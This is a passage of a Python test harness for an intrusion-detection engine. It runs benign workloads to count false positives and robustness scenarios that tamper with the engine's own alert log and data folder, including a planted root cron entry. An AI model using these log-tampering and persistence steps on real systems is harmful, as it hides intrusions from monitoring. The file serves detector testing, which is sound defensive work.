        seg = lambda m, p: b"\xff" + m + struct.pack(">H", len(p) + 2) + p
        return (b"\xff\xd8" + seg(b"\xe0", b"JFIF\x00\x01\x01\x00\x00\x01\x00\x01\x00\x00")
                + seg(b"\xdb", b"\x00" + bytes(rnd.randrange(1, 100) for _ in range(64)))
                + seg(b"\xc0", b"\x08\x01\xe0\x02\x80\x03\x01\x22\x00\x02\x11\x01\x03\x11\x01")
                + seg(b"\xda", b"\x03\x01\x00\x02\x11\x03\x11\x00\x3f\x00")
                + body.replace(b"\xff", b"\xff\x00") + b"\xff\xd9")
    if kind == ".mp4":
        box = lambda t, p: struct.pack(">I", len(p) + 8) + t + p
        return box(b"ftyp", b"mp42\x00\x00\x00\x00mp42isom") + box(b"free", b"") + box(b"mdat", body)
    # KeePass 2 (KDBX 4): signatures, version 4.0, header fields, end field.
    fields = b"".join(bytes([fid]) + struct.pack("<I", len(v)) + v
                      for fid, v in [(2, rnd.randbytes(16)), (4, rnd.randbytes(32)), (7, rnd.randbytes(12))])
    return (b"\x03\xd9\xa2\x9a\x67\xfb\x4b\xb5" + struct.pack("<HH", 0, 4) + fields
            + b"\x00" + struct.pack("<I", 4) + b"\r\n\r\n" + body)

def media_files(folder, n):
    """Photos, videos and password safes: compressed formats, high entropy."""
    os.makedirs(folder, exist_ok=True)
    rnd = random.Random(11)
    for i in range(n):
        ext = [".jpg", ".mp4", ".kdbx"][i % 3]
        with open(os.path.join(folder, f"media-{i:03d}{ext}"), "wb") as f:
            f.write(media_bytes(ext, rnd))

def benign_media_backup(lab):
    """tar | zstd of a media folder into the watched folder."""
    src = os.path.join(lab.tmp, "media")
    media_files(src, 80)
    if shutil.which("zstd"):
        out = os.path.join(lab.docs, "media.tar.zst")
        subprocess.run(["/bin/sh", "-c", f"tar cf - -C {lab.tmp} media | zstd -q -o {out}"], check=True)

def benign_rsync(lab):
    """rsync -a of the media folder into the watched folder: a backup."""
    src = os.path.join(lab.tmp, "media")
    if not os.path.isdir(src):
        media_files(src, 80)
    if shutil.which("rsync"):
        subprocess.run(["rsync", "-a", src + "/", os.path.join(lab.docs, "media-backup") + "/"], check=True)

def benign_gpg_backup(lab):
    """An encrypted backup: a tarball of a folder, encrypted with gpg
    --symmetric into the watched folder."""
    if not shutil.which("gpg"):
        return
    home = os.path.join(lab.tmp, "gnupg")
    os.makedirs(home, mode=0o700, exist_ok=True)
    lab.gpg_homes.append(home)
    tarball = os.path.join(lab.tmp, "media.tar")
    subprocess.run(["tar", "cf", tarball, "-C", lab.tmp, "media"], check=True)
    subprocess.run(["gpg", "--homedir", home, "--batch", "--yes", "--pinentry-mode", "loopback", "--symmetric",
                    "--passphrase", "backup-pass", "-o", os.path.join(lab.docs, "media.tar.gpg"), tarball],
                   check=True, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)

def benign_photo_import(lab):
    """A photo import: python copies 80 media files into the watched folder
    under new names."""
    src = os.path.join(lab.tmp, "media")
    dst = os.path.join(lab.docs, "Pictures", "Import")
    code = (f"import os,shutil\nos.makedirs({dst!r},exist_ok=True)\n"
            f"for i,n in enumerate(sorted(os.listdir({src!r}))):\n"
            f"  shutil.copyfile(os.path.join({src!r},n),os.path.join({dst!r},'IMG_%04d%s'%(i,os.path.splitext(n)[1])))\n")
    subprocess.run([sys.executable, "-c", code], check=True)

def benign_cgi(lab):
    """An inetd-style server hands each accepted connection to a script on
    its standard streams: serving, not a shell for the peer."""
    cgi = os.path.join(lab.tmp, "hello.cgi")
    write(cgi, "#!/bin/sh\nread line\nprintf 'HTTP/1.0 200 OK\\r\\n\\r\\nhello\\n'\n", mode=0o755)
    code = ("import socket,os\nsrv=socket.socket()\nsrv.bind(('127.0.0.1',0))\nsrv.listen(4)\n"
            "print(srv.getsockname()[1],flush=True)\n"
            "for _ in range(2):\n"
            "  c,_=srv.accept()\n"
            "  if os.fork()==0:\n"
            "    for fd in (0,1,2): os.dup2(c.fileno(),fd)\n"
            f"    os.execv('/bin/sh',['sh',{cgi!r}])\n"
            "  c.close()\n"
            "  os.wait()\n")
    p = subprocess.Popen([sys.executable, "-c", code], stdout=subprocess.PIPE)
    port = int(p.stdout.readline())
    for _ in range(2):
        with socket.create_connection(("127.0.0.1", port)) as c:
            c.sendall(b"GET / HTTP/1.0\r\n")
            while c.recv(4096):
                pass
    p.wait(timeout=30)

def source_tarball():
    """A small source tree as a tar archive (ASCII throughout, so the text
    server hands it out byte for byte)."""
    import io
    import tarfile
    buf = io.BytesIO()
    with tarfile.open(fileobj=buf, mode="w", format=tarfile.USTAR_FORMAT) as t:
        for name, text in [("dl/m.c", "int m(void) { return 0; }\n"),
                           ("dl/Makefile", "app: m.c\n\tcc -c m.c -o m.o\n")]:
            data = text.encode()
            info = tarfile.TarInfo(name)
            info.size = len(data)
            info.mtime = 1700000000
            t.addfile(info, io.BytesIO(data))
    return buf.getvalue().decode("latin-1")

def benign_pipelines(lab):
    """Pipelines that are no channel: a local one into a shell running its
    own text, a download unpacked and built, and a program holding a
    connection whose output is counted, not run."""
    d = os.path.join(lab.docs, "pipes")
    os.makedirs(d, exist_ok=True)
    write(f"{d}/words.txt", "x one\ny two\nx three\n")
    subprocess.run(["/bin/sh", "-c", f"cat {d}/words.txt | grep x | sh -c 'wc -l'"], check=True,
                   stdout=subprocess.DEVNULL)
    subprocess.run(["/bin/sh", "-c", f"curl -s http://127.0.0.1:{lab.http_port}/src.tar | tar x -C {d} && make -s -C {d}/dl"],
                   check=True, stdout=subprocess.DEVNULL)
    port = coordinator()
    talker = ("import socket,time\n"
              f"s=socket.create_connection(('127.0.0.1',{port}))\n"
              "for i in range(20): print('x line', i, flush=True); time.sleep(0.05)\n")
    subprocess.run(["/bin/sh", "-c", f"{sys.executable} -c \"{talker}\" | grep x | sh -c 'wc -l'"], check=True,
                   stdout=subprocess.DEVNULL, timeout=120)
    subprocess.run(["/bin/sh", "-c", f"{sys.executable} -c \"{talker}\" | tee {d}/talk.log | "
                    f"{sys.executable} -c 'import sys; print(len(sys.stdin.read()))'"], check=True,
                   stdout=subprocess.DEVNULL, timeout=120)

BENIGN = [
    ("build a small C project with make in the watched folder", benign_build),
    ("gzip -r 200 logs, tar czf, xz and zstd in the watched folder", benign_archives),
    ("git, ssh-keygen and a venv in the watched folder", benign_dev_tools),
    ("add an alias and a PATH entry to ~/.bashrc", benign_alias),
    ("run unit tests", benign_unit_tests),
    ("a user's own SSH key and cookie store read by her own programs", benign_own_secrets),
    ("a sqlite database in WAL mode in the watched folder", benign_sqlite_wal),
    ("install and remove a Debian package (in the root prefix)", benign_dpkg),
    ("an editor-like terminal host holding a connection runs an interactive shell and a build", benign_terminal_host),
    ("a CI-runner-like agent holding its coordinator's connection builds and runs a program", benign_ci_runner),
    ("a debugger under a terminal runs the user's program and attaches to another", benign_debugger),
    ("tar | zstd of 80 photos, videos and password safes", benign_media_backup),
    ("rsync -a of the 80 media files into the watched folder", benign_rsync),
    ("gpg --symmetric of the media folder's tarball into the watched folder", benign_gpg_backup),
    ("a photo import: python copies the 80 media files in under new names", benign_photo_import),
    ("an inetd-style server hands accepted connections to a CGI script", benign_cgi),
    ("pipelines: local into sh -c, curl | tar x then make, a connected program's output counted", benign_pipelines),
]


# ---- the engine's own files taken away -------------------------------------

def r_threshold(lab):
    cfg = {"auto_response_enabled": True, "auto_response_min_severity": "Urgent", "watch_dirs": [lab.docs]}
    write(f"{lab.data}/Tarnwick.config.json", json.dumps(cfg, indent=2))
    return "\"Urgent\""

def trigger(lab, name):
    """Something the engine must log: a cron job."""
    write(f"{lab.root}/etc/cron.d/{name}", "@hourly root /var/tmp/.x\n")

def r_log_link(lab):
    # The engine may write its next line between the removal and the link,
    # making the log again: then it is taken away again.
    deadline = time.time() + DEADLINE
    while True:
        try:
            os.remove(lab.log)
        except FileNotFoundError:
            pass
        try:
            os.symlink("/dev/null", lab.log)
            break
        except FileExistsError:
            if time.time() > deadline:
                raise
    trigger(lab, "after-link")
    return "symbolic link"

def r_log_immutable(lab):
    if os.geteuid() != 0:
        return None, "needs root"
    FS_IOC_GETFLAGS, FS_IOC_SETFLAGS, FS_IMMUTABLE_FL = 0x80086601, 0x40086602, 0x10
    fd = os.open(lab.log, os.O_RDONLY)
    try:
        flags = struct.unpack("l", fcntl.ioctl(fd, FS_IOC_GETFLAGS, struct.pack("l", 0)))[0]
        fcntl.ioctl(fd, FS_IOC_SETFLAGS, struct.pack("l", flags | FS_IMMUTABLE_FL))
    finally:
        os.close(fd)
    trigger(lab, "after-immutable")
    return "immutable"

def r_folder_gone(lab):
    # The engine keeps writing into it while it goes: a file may vanish
    # under rmtree or a new one appear before the folder is removed.
    def gone_already(func, path, exc):
        if not isinstance(exc[1], FileNotFoundError):
            raise exc[1]
    deadline = time.time() + DEADLINE
    while os.path.lexists(lab.data):
        try:
            shutil.rmtree(lab.data, onerror=gone_already)
        except OSError:
            if time.time() > deadline:
                raise
    return "deleted"

ROBUSTNESS = [
    S("auto_response_min_severity outside the four severities", "—", "System", "Configuration rejected", "medium",
      r_threshold),
    S("alert log replaced by a link to /dev/null", "T1562.001", "Files", "Alert log tampered with", "high", r_log_link),
    S("alert log made immutable", "T1562.001", "Files", "Alert log tampered with", "high", r_log_immutable),
    S("data folder deleted", "T1562.001", "Files", "Engine data folder tampered with", "high", r_folder_gone),
]


def matches(s, a):
    if a.get("source") != s.source or a.get("title") != s.title:
        return False
    if SEV.index(a.get("severity", "info")) < SEV.index(s.min_sev):
        return False
    if s.tech != "—" and technique_of(a) != s.tech:
        return False
    return s.needle is None or s.needle in a.get("detail", "")


def run_phase(lab, scenarios, wait):
    """Starts every scenario at once and waits for all their findings, at
    most `wait` seconds; what is still missing then is reported as missed."""
    global PHASE_DONE
    PHASE_DONE = threading.Event()
    try:
        wait_for_phase(lab, scenarios, wait)
    finally:
        PHASE_DONE.set()


def wait_for_phase(lab, scenarios, wait):
    for s in scenarios:
        res = s.act(lab)
        if isinstance(res, tuple):
            s.needle, s.note = None, res[1]
            s.got = None
            s.skipped = True
        else:
            s.needle = res
            s.skipped = False
    pending = [s for s in scenarios if not s.skipped]
    deadline = time.time() + wait
    # Those this path does not require are waited for only while a
    # required one still is.
    while any(lab.bpf or not s.bpf for s in pending) and time.time() < deadline:
        time.sleep(0.2)
        for a in lab.read_new():
            for s in list(pending):
                if matches(s, a):
                    s.got = a
                    pending.remove(s)


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("--engine", default=os.path.join(REPO, "build", "default", "bin", "Tarnwick_engine"))
    ap.add_argument("--no-bpf", action="store_true", help="run the engine on its fallback path")
    ap.add_argument("--keep", action="store_true", help="keep the temporary folder")
    ap.add_argument("--wait", type=float, default=120.0,
                    help="deadline in seconds for the findings of a phase (it ends when all are in)")
    opt = ap.parse_args()
    if not os.path.exists(opt.engine):
        raise SystemExit(f"no engine at {opt.engine}; build the Tarnwick_engine target first")

    lab = Lab(opt.engine, opt.keep, not opt.no_bpf)
    lab.build_tree()
    t0 = time.time()
    fps = []
    benign_secs = 0
    try:
        lab.http_port = lab.serve_http({
            "pipe.sh": "sleep 3.2\n", "subst.sh": "sleep 3.41\n", "procsub.sh": "sleep 3.5\n",
            "file.sh": "sleep 3.6\n", "fd3.sh": "sleep 3.7\n", "src.tar": source_tarball()})
        lab.start_engine()
        uses_bpf = "(BPF)" in lab.start_finding
        if lab.bpf and not uses_bpf:
            print("The engine could not load its kernel event programs here; nothing to measure on this path.")
            lab.stop()
            return SKIP
        lab.read_new()
        for phase in (1, 2):
            run_phase(lab, [s for s in SCENARIOS if s.phase == phase], opt.wait)
        # Let the scenarios' processes end before the benign phase starts.
        lab.stop_children()
        lab.settle()
        lab.read_new()
        b0 = time.time()
        editing = threading.Thread(target=benign_editing, args=(lab,), daemon=True)
        editing.start()
        for name, act in BENIGN:
            act(lab)
        editing.join()
        lab.settle()
        benign_secs = time.time() - b0
        for a in lab.read_new():
            if a.get("source") != "System" and SEV.index(a.get("severity", "info")) > SEV.index("low"):
                fps.append(a)
        for s in ROBUSTNESS:
            run_phase(lab, [s], DEADLINE)
    finally:
        lab.stop()

    path = "kernel event programs (BPF)" if lab.bpf else "fallback (process connector and /proc)"
    print(f"Engine path: {path}")
    for line in dict.fromkeys(lab.rules_findings):
        print(line)
    print()
    print("| Technique | Scenario | Needs BPF | Expected | Detected | Finding |")
    print("|---|---|---|---|---|---|")
    missed = 0
    required = 0
    detected = 0
    for s in SCENARIOS + ROBUSTNESS:
        need = s.bpf and not lab.bpf
        if s.got:
            det = "yes"
            detected += 1
        elif s.skipped:
            det = f"skipped ({s.note})"
        elif need:
            det = "not required"
        else:
            det = "NO"
        if not need and not s.skipped:
            required += 1
            missed += 0 if s.got else 1
        found = f"{s.got['title']} ({s.got['severity']})" if s.got else "—"
        cells = [s.tech, s.name, "yes" if s.bpf else "—", f"{s.source}, ≥ {s.min_sev}", det, found]
        # A "|" inside a cell would end it: escaped as markdown wants.
        print("| " + " | ".join(c.replace("|", "\\|") for c in cells) + " |")
    print()
    print(f"Detected: {detected}/{len(SCENARIOS) + len(ROBUSTNESS)} scenarios; required on this path: "
          f"{required - missed}/{required}")
    if missed:
        print(f"Missed {missed} required scenario(s): no matching finding within the phase's deadline "
              f"({opt.wait:.0f} s; {DEADLINE:.0f} s for the engine's own files)")
    print(f"Benign workload: {len(BENIGN) + 1} parts in {benign_secs:.0f} s; false positives above low: {len(fps)}")
    for a in fps:
        detail = " | ".join(a.get("detail", "").splitlines())
        print(f"  FP: {a.get('source')} {a.get('severity')} {a.get('title')}: {detail}")
    print(f"Whole run: {time.time() - t0:.0f} s")
    # The shipped rule files load whole.
    rejected = [l for l in lab.rules_findings if l.startswith("Rule file rejected")]
    return 0 if missed == 0 and not fps and not rejected else 1


if __name__ == "__main__":
    sys.exit(main())
